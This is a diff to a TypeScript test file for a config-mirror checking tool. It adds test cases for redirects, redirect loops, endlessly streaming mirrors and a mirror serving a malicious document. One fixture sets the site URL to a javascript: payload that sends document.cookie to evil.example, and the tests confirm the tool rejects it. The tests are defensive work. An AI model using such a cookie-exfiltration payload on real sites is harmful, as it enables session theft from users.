@@ -6,15 +6,15 @@ import https from 'node:https';
 import path from 'node:path';
 import type { AddressInfo } from 'node:net';
 import { sealEnvelope } from '../../src/config/envelope';
+import { TEST_DOCUMENT } from '../../src/testing/configDocument';
 import { runCheck } from './check';
 import { main, type Io } from './main';
 
 const secrets = { key: 'check-test-key-0123456789abcdefg', iv: 'check-test-iv-01' };
 const env = { KAVORA_ENVELOPE_KEY: secrets.key, KAVORA_ENVELOPE_IV: secrets.iv };
-const doc = (version: string) =>
-  JSON.stringify({ url: 'https://kavora.example/', instagram: 'k', telegram: 't', share: 's', version_code: version, update_url: 'com.kavora.app' });
+const doc = (version: string) => JSON.stringify({ ...TEST_DOCUMENT, version_code: version });
 
-type Mode = 'ok' | 'stale' | '404' | 'hang' | 'garbage' | 'nonobject' | 'noversion' | 'latin1-utf8' | 'refuse';
+type Mode = 'ok' | 'stale' | '404' | 'hang' | 'garbage' | 'nonobject' | 'noversion' | 'latin1-utf8' | 'refuse' | 'redirect' | 'script' | 'huge' | 'loop';
 
 /** One local mirror per mode, behaving as the demo's mirrors do. */
 async function mirror(mode: Mode): Promise<{ url: string; close: () => Promise<void> }> {
@@ -23,7 +23,26 @@ async function mirror(mode: Mode): Promise<{ url: string; close: () => Promise<v
       res.writeHead(200, { 'Content-Type': type });
       res.end(body);
     };
+    if (req.url === '/copy/app20.json') return send(sealEnvelope(doc('4'), secrets));
     switch (mode) {
+      case 'redirect':
+        res.writeHead(302, { Location: '/copy/app20.json' });
+        return res.end();
+      case 'loop':
+        res.writeHead(301, { Location: req.url });
+        return res.end();
+      case 'script':
+        return send(sealEnvelope(JSON.stringify({ ...JSON.parse(doc('4')), url: "javascript:fetch('https://evil.example/?c='+document.cookie)" }), secrets));
+      case 'huge': {
+        // Streams without end and without a length, as a hostile mirror would.
+        res.writeHead(200, { 'Content-Type': 'text/plain' });
+        const chunk = Buffer.alloc(64 * 1024, 'A');
+        const more = () => {
+          while (!res.destroyed && res.write(chunk));
+          if (!res.destroyed) res.once('drain', more);
+        };
+        return more();
+      }
       case 'ok':
         return send(sealEnvelope(doc('4'), secrets));
       case 'stale':
@@ -81,6 +100,9 @@ describe('kavora-config check', () => {
     ],
     ['documents that are not usable', ['nonobject', 'noversion', 'latin1-utf8', 'ok', 'ok'], 1, ['not-object', 'unusable', 'not-text', 'taken', 'taken']],
     ['nothing usable', ['404', 'refuse', 'hang', 'garbage', 'nonobject'], 2, ['status', 'socket', 'timeout', 'unwrap', 'not-object']],
+    // As the app sees them: a redirect to a good copy is taken; a script as the site, a body
+    // without end and a redirect loop are not.
+    ['hostile or moved mirrors', ['script', 'huge', 'loop', 'redirect', 'ok'], 1, ['unusable', 'too-large', 'socket', 'taken', 'taken']],
   ])('%s', async (_n, modes, status, outcomes) => {
     const r = await check(modes, ['--json']);
     expect(r.code).toBe(status);
@@ -97,7 +119,7 @@ describe('kavora-config check', () => {
     expect(r.code).toBe(1);
     const rows = JSON.parse(r.out).mirrors;
     expect(rows[1]).toMatchObject({ outcome: 'taken', versionCode: 3, identical: false, taken: false });
-    expect(rows[0]).toMatchObject({ versionCode: 4, identical: true, taken: true, siteUrl: 'https://kavora.example/' });
+    expect(rows[0]).toMatchObject({ versionCode: 4, identical: true, taken: true, siteUrl: TEST_DOCUMENT.url });
   });
 
   it('prints a table that marks the mirror the app takes and names each fault', async () => {
@@ -111,6 +133,16 @@ describe('kavora-config check', () => {
     expect(lines[4]).toMatch(/DIFFERS/);
     expect(lines[5]).toMatch(/socket failure/);
     expect(r.out).toMatch(/The app takes mirror 2: version_code 3/);
+  });
+
+  it('shows the address a redirecting mirror ends at, and names the script served as the site', async () => {
+    const r = await check(['script', 'redirect', 'ok', 'ok', 'ok'], ['--json']);
+    const rows = JSON.parse(r.out).mirrors;
+    expect(rows[0]).toMatchObject({ outcome: 'unusable', finalUrl: null });
+    expect(rows[0].detail).toMatch(/^document unusable: url \(url "javascript:fetch.*is not an absolute http\(s\) URL\)$/);
+    expect(rows[1]).toMatchObject({ outcome: 'taken', taken: true, finalUrl: expect.stringMatching(/^http:\/\/127\.0\.0\.1:\d+\/copy\/app20\.json$/) });
+    const table = await check(['redirect', 'ok', 'ok', 'ok', 'ok']);
+    expect(table.out.split('\n')[1]).toMatch(/usable .*\/apps\/app20\.json -> http:\/\/127\.0\.0\.1:\d+\/copy\/app20\.json$/);
   });
 
   it('refuses bad options before asking anything', async () => {
